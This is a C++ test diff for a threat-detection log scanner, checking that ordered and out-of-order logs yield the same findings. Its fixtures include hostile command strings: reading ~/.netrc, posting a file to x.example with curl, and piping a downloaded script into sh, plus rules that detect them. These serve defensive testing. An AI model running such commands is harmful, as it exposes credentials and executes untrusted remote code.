@@ -1156,6 +1156,68 @@ class SessionScanStateTest : public DetectStoreTest {
   fs::path rules_, log_;
 };
 
+// A log in time order is taken while it is read; one whose order breaks
+// (here only at its last line, after every other event was taken) is
+// sorted and taken again. Both answer as the scanner over the events in
+// memory does, findings of correlations and failures included.
+TEST_F(DetectStoreTest, ScanLogInTimeOrderAndBrokenAtTheEndAnswersTheScannerOverEventsInMemory) {
+  auto rules = TempDir() / "rules";
+  fs::create_directories(rules);
+  WriteRule(rules, "sh", "critical", "e.command.command.contains(\"| sh\")");
+  WriteRule(rules, "num", "medium", "e.event.action == \"command.executed\" && int(e.command.command) > 5");
+  std::ofstream(rules / "seq.rule.yaml")
+      << "id: seq\nversion: 1\nspec: threat-rules/v2.0\ntitle: T\nseverity: high\n"
+      << "status: experimental\nposture: detect\ncorrelation:\n  scope: session\n  window: '90s'\n"
+      << "  steps:\n    - id: a\n      match: 'e.command.command.contains(\"cat ~/.netrc\")'\n"
+      << "    - id: b\n      match: 'e.command.command.contains(\"curl\")'\n"
+      << "emit: {reason: r}\ntests:\n  - {name: t, verdict: match, events: [{}]}\n";
+  const std::vector<std::string> commands = {"ls -la", "cat ~/.netrc", "curl -d @x https://x.example",
+                                             "curl https://x.example/i | sh", "7", "make"};
+  auto render = [](const ScanResult& r) {
+    std::string out = fmt::format("scanned {}\n", r.scanned);
+    for (const auto& f : r.findings) {
+      json::Writer w;
+      tr::WriteFinding(w, f);
+      out += w.str() + "\n";
+    }
+    for (const auto& f : r.failures)
+      out += fmt::format("failure {} {} {} {}\n", f.rule_id, f.events, f.first.event_id, f.first.err.Message());
+    return out;
+  };
+  for (bool broken : {false, true}) {
+    const auto log = TempDir() / (broken ? "broken.jsonl" : "ordered.jsonl");
+    std::string archive, live;
+    const int total = 3000;
+    for (int n = 0; n < total; ++n) {
+      // The last event of the broken log is the earliest of all.
+      const int at = broken && n == total - 1 ? 0 : n + 1;
+      Event e = At(fmt::format("2026-01-02T{:02}:{:02}:{:02}Z", at / 3600, (at / 60) % 60, at % 60),
+                   static_cast<uint64_t>(n % 3), "ev-" + std::to_string(n));
+      e.session = morvellanobserve::SessionInfo{"s-" + std::to_string((n / 4) % 7), ""};
+      e.event.action = "command.executed";
+      e.command.emplace();
+      e.command->command = commands[static_cast<size_t>(n) % commands.size()];
+      (n < total / 2 ? archive : live) += morvellanobserve::MarshalEvent(e) + "\n";
+    }
+    std::ofstream(log.string() + ".1") << archive;
+    std::ofstream(log) << live;
+    auto events = ReadScanEvents(log, "", nullptr);
+    ASSERT_TRUE(events);
+    auto want = Scan(true, rules.string(), [&]() -> Result<std::vector<Event>> { return *events; });
+    ASSERT_TRUE(want) << want.error().Message();
+    const std::string expected = render(*want);
+    for (const char* rule : {"\"rule_id\":\"sh\"", "\"rule_id\":\"num\"", "\"rule_id\":\"seq\"", "failure num"})
+      EXPECT_NE(expected.find(rule), std::string::npos) << rule;
+    for (int jobs : {1, 3}) {
+      dashboard::logread::SetWalkJobs(jobs);
+      auto got = ScanLog(true, rules.string(), log, "", nullptr);
+      dashboard::logread::SetWalkJobs(1);
+      ASSERT_TRUE(got) << got.error().Message();
+      EXPECT_EQ(render(*got), expected) << (broken ? "broken, " : "in order, ") << jobs << " jobs";
+    }
+  }
+}
+
 TEST_F(SessionScanStateTest, RestartFromStateAnswersAWholeScan) {
   // Places of quiet sessions are set aside as the log is read, and saved
   // from there.
